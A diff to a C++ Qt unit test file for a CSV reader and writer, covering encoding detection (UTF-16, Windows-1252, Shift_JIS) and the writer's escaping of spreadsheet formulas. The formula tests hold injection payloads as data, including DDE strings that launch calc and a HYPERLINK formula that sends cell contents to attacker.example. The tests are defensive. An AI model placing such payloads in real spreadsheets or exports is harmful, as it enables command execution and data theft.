@@ -22,6 +22,18 @@ QString render(const std::vector<CsvRecord>& records) {
     return lines.join(u'\n');
 }
 
+// The text in UTF-16, with a byte order mark or none, as the mail programs that write it do.
+QByteArray utf16(const QString& text, bool little, bool mark) {
+    QByteArray bytes;
+    if (mark)
+        bytes = little ? QByteArray("\xFF\xFE") : QByteArray("\xFE\xFF");
+    for (const QChar c : text) {
+        const char hi = char(c.unicode() >> 8), lo = char(c.unicode() & 0xFF);
+        bytes.append(little ? lo : hi).append(little ? hi : lo);
+    }
+    return bytes;
+}
+
 QString render(const std::vector<Problem>& problems) {
     QStringList out;
     for (const Problem& p : problems)
@@ -46,6 +58,9 @@ private slots:
                                                          << "";
         QTest::newRow("lone CR") << QByteArray("a\rb\r") << "1:1 [a]\n2:2 [b]"
                                  << "";
+        QTest::newRow("CR CR LF is one line end, kept as written in a field")
+            << QByteArray("a,b\r\r\n\"x\r\r\ny\",z\r\r\nc") << "1:1 [a][b]\n2:2 [x\\r\\r\\ny][z]\n3:4 [c]"
+            << "";
         QTest::newRow("delimiter in quotes") << QByteArray("\"a,b\",c") << "1:1 [a,b][c]"
                                              << "";
         QTest::newRow("doubled quotes") << QByteArray("\"say \"\"hi\"\"\",\"\"\"\"") << "1:1 [say \"hi\"][\"]"
@@ -105,7 +120,19 @@ private slots:
         QTest::newRow("a second mark is text") << QByteArray("\xEF\xBB\xBF\xEF\xBB\xBF"
                                                              "a")
                                                << QString(QChar(0xFEFF)) + "a" << bom;
-        QTest::newRow("Windows-1252") << QByteArray("Jos\xE9 \x80\x93\x81") << QString("José €“\u0081") << cp;
+        QTest::newRow("Windows-1252") << QByteArray("Jos\xE9 5\x80 \x93hi\x94 \x96 \x99") << QString("José 5€ “hi” – ™")
+                                      << cp;
+        QTest::newRow("Windows-1252 marks beside accented letters") << QByteArray("l\x92\xE9t\xE9, \x84\xDC"
+                                                                                  "ber\x93 \x85\x94")
+                                                                    << QString("l’été, „Über“ …”") << cp;
+        const QString zoe = QString::fromUcs4(U"Zo\u00EB \u00C5sa \U0001F600");
+        const int le = int(CsvEncoding::Utf16LE), be = int(CsvEncoding::Utf16BE);
+        QTest::newRow("UTF-16 LE with a mark") << utf16(zoe, true, true) << zoe << le;
+        QTest::newRow("UTF-16 BE with a mark") << utf16(zoe, false, true) << zoe << be;
+        QTest::newRow("UTF-16 LE without a mark") << utf16(zoe, true, false) << zoe << le;
+        QTest::newRow("UTF-16 BE without a mark") << utf16(zoe, false, false) << zoe << be;
+        QTest::newRow("UTF-16 without a mark, mostly Chinese")
+            << utf16("\u674E\u5C0F\u9F99 li@example.cn", true, false) << "\u674E\u5C0F\u9F99 li@example.cn" << le;
         QTest::newRow("mark before bytes that are not UTF-8")
             << QByteArray("\xEF\xBB\xBFJos\xE9") << QString("José") << cp;
         QTest::newRow("overlong UTF-8 is not UTF-8") << QByteArray("\xC0\xAF") << QString("À¯") << cp;
@@ -120,6 +147,89 @@ private slots:
         QCOMPARE(read.records.size(), std::size_t(1));
         QCOMPARE(read.records.front().fields, QStringList{text});
         QCOMPARE(int(read.encoding), encoding);
+    }
+
+    // Bytes that are neither UTF-8 nor Windows-1252 text refuse the file, with the line they stand on,
+    // before anything is read from it.
+    void encodingRefused_data() {
+        QTest::addColumn<QByteArray>("bytes");
+        QTest::addColumn<QString>("problem");
+        const QString neither = "that are text in neither UTF-8, UTF-16 nor Windows-1252, so the file is not "
+                                "read: name its encoding";
+        // Excel on a Japanese system saves CSV in its code page: 山田　太郎 (a full-width space between).
+        QTest::newRow("Shift_JIS") << QByteArray("Name,Phone\r\n\x8E\x52\x93\x63\x81\x40\x91\xBE\x98\x59,"
+                                                 "090-1234-5678\r\n")
+                                   << "0:2 line 2 holds bytes (81 40 91 BE) " + neither;
+        // 鈴木: no undefined byte, but a mark of 0x80 to 0x9F before another high byte.
+        QTest::newRow("Shift_JIS without an undefined byte")
+            << QByteArray("Name\n\n\x97\xE9\x96\xD8\n") << "0:3 line 3 holds bytes (97 E9 96 D8) " + neither;
+        QTest::newRow("undefined byte") << QByteArray("Ren\xE9\x65 \x8D") << "0:1 line 1 holds bytes (8D) " + neither;
+        QTest::newRow("NUL") << QByteArray("Jos\xE9\0,x", 7) << "0:1 line 1 holds bytes (00 2C 78) " + neither;
+        QTest::newRow("control byte") << QByteArray("a\r\r\nJos\xE9\x1B[2J")
+                                      << "0:2 line 2 holds bytes (1B 5B 32 4A) " + neither;
+        // Not every other code page can be told from Windows-1252: Иван – Петров reads as letters.
+        QTest::newRow("Cyrillic in its code page")
+            << QByteArray("\xC8\xE2\xE0\xED \x96 \xCF\xE5\xF2\xF0\xEE\xE2") << "";
+    }
+    void encodingRefused() {
+        QFETCH(QByteArray, bytes);
+        QFETCH(QString, problem);
+        const CsvText text = readCsvRecords(bytes);
+        QCOMPARE(render(text.problems), problem);
+        QCOMPARE(text.records.empty(), !problem.isEmpty());
+        QCOMPARE(text.encoding == CsvEncoding::Unknown, !problem.isEmpty());
+    }
+
+    // Past the first 64 KiB, a row that is neither UTF-8 nor Windows-1252 is refused on its own.
+    void laterRowInDoubt() {
+        const QByteArray start = "Name\r\n" + QByteArray("Ann\r\n").repeated(14000);
+        const CsvText text = readCsvRecords(start + "Jos\xE9\r\n\x8E\x52\x81\x40\r\nBo\r\n");
+        QCOMPARE(int(text.encoding), int(CsvEncoding::Utf8));
+        QCOMPARE(render(text.problems), QString("14003:14003 row 14003 holds bytes (81 40) that are text in neither "
+                                                "UTF-8 nor Windows-1252: name the file's encoding"));
+        QCOMPARE(text.records.size(), std::size_t(14003));
+        QCOMPARE(text.records[14001].fields, QStringList{"José"});
+        QCOMPARE(text.records.back().fields, QStringList{"Bo"});
+    }
+
+    // A named encoding is any QStringDecoder knows; its bytes are read in chunks as they come.
+    void namedEncoding_data() {
+        QTest::addColumn<QByteArray>("bytes");
+        QTest::addColumn<QByteArray>("encoding");
+        QTest::addColumn<QString>("records");
+        QTest::addColumn<QString>("problems");
+        const QByteArray yamada = "\x8E\x52\x93\x63\x81\x40\x91\xBE\x98\x59";
+        QTest::newRow("Shift_JIS") << "Name\r\n" + yamada + "\r\n"
+                                   << QByteArray("Shift_JIS") << "1:1 [Name]\n2:2 [山田　太郎]"
+                                   << "";
+        // A double-byte character across the reader's chunks of 64 KiB.
+        QTest::newRow("Shift_JIS across chunks") << QByteArray(65535, 'x') + yamada << QByteArray("shift-jis")
+                                                 << "1:1 [" + QString(65535, u'x') + "山田　太郎]"
+                                                 << "";
+        QTest::newRow("ISO-8859-2") << QByteArray("\xA3ukasz,\xA3\xF3"
+                                                  "d\xBC")
+                                    << QByteArray("ISO-8859-2") << "1:1 [Łukasz][Łódź]"
+                                    << "";
+        QTest::newRow("windows-1252 reads every byte")
+            << QByteArray("\x81\x8D\x01") << QByteArray("cp1252") << "1:1 [\u0081\u008D\\x01]"
+            << "";
+        QTest::newRow("bytes the encoding has no text for")
+            << QByteArray("a\r\nb\x80\xFF\r\nc") << QByteArray("Shift_JIS") << "1:1 [a]\n3:3 [c]"
+            << "2:2 row 2 holds bytes that are not Shift_JIS text: is the file in another encoding?";
+        QTest::newRow("unknown name") << QByteArray("a") << QByteArray("klingon") << ""
+                                      << "0:0 no encoding is called “klingon” (such as UTF-8, UTF-16, windows-1252, "
+                                         "ISO-8859-2 or Shift_JIS)";
+    }
+    void namedEncoding() {
+        QFETCH(QByteArray, bytes);
+        QFETCH(QByteArray, encoding);
+        QFETCH(QString, records);
+        QFETCH(QString, problems);
+        CsvOptions options;
+        options.encoding = encoding;
+        const CsvText text = readCsvRecords(bytes, options);
+        QCOMPARE(render(text.records), records);
+        QCOMPARE(render(text.problems), problems);
     }
 
     void delimiter_data() {
@@ -147,8 +257,7 @@ private slots:
         QFETCH(QByteArray, bytes);
         QFETCH(QString, given);
         QFETCH(QString, delimiter);
-        const CsvText text =
-            given.isEmpty() ? readCsvRecords(bytes) : readCsvRecords(bytes, std::optional<QChar>(given.front()));
+        const CsvText text = given.isEmpty() ? readCsvRecords(bytes) : readCsvRecords(bytes, given.front());
         QCOMPARE(QString(text.delimiter), delimiter);
     }
 
@@ -166,8 +275,18 @@ private slots:
             << QStringList{" a", "b\t", "c d"} << "," << QByteArray("\" a\",\"b\t\",c d\r\n");
         QTest::newRow("lone empty field") << QStringList{""} << "," << QByteArray("\"\"\r\n");
         QTest::newRow("empty fields") << QStringList{"", ""} << "," << QByteArray(",\r\n");
-        QTest::newRow("formula characters stay")
-            << QStringList{"=1+2", "+1 555", "-Anna-", "@x"} << "," << QByteArray("=1+2,+1 555,-Anna-,@x\r\n");
+        // What a spreadsheet would run as a formula gets an apostrophe; numbers stay as they are.
+        QTest::newRow("formulas behind an apostrophe")
+            << QStringList{"=1+2", "@x", "-Anna-", "+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0", "- x", "+(1)"} << ","
+            << QByteArray("'=1+2,'@x,'-Anna-,'+cmd|' /C calc'!A0,'-2+3+cmd|' /C calc'!A0,'- x,'+(1)\r\n");
+        QTest::newRow("numbers as they are")
+            << QStringList{"+1 555 0100", "-5", "+49 (0)170-123", "-", "+", "1-2", "a=b"} << ","
+            << QByteArray("+1 555 0100,-5,+49 (0)170-123,-,+,1-2,a=b\r\n");
+        // One apostrophe more before text that starts with apostrophes and then a formula, so that the
+        // reader takes exactly one away.
+        QTest::newRow("apostrophes before a formula")
+            << QStringList{"'=x", "''-a", "'x", "'", "'+1 555"} << "," << QByteArray("''=x,'''-a,'x,','+1 555\r\n");
+        QTest::newRow("formula quoted") << QStringList{"=A1,B1"} << "," << QByteArray("\"'=A1,B1\"\r\n");
         QTest::newRow("UTF-8") << QStringList{QString("é€"), QString::fromUcs4(U"\U0001F600")} << ","
                                << QByteArray("\xC3\xA9\xE2\x82\xAC,\xF0\x9F\x98\x80\r\n");
         // Never raw: a terminal showing the file would act on them. At an end, quoted as a space is.
@@ -214,6 +333,8 @@ private slots:
             {""},
             {"", ""},
             {QString(4000, u'x') + "\r\n" + QString("\u0080\u009F")},
+            {"=HYPERLINK(\"http://attacker.example/?x=\"&A2,\"Open\")", "'=1", "''@", "'", "''", "-Anna-",
+             "+1 555 0100", "'-5", "'-x", QString("-") + QChar(1) + "x", QString("+1") + QChar(0x85) + "5"},
         };
         CsvWriter w(delimiter.front(), 1);
         for (const QStringList& r : records)
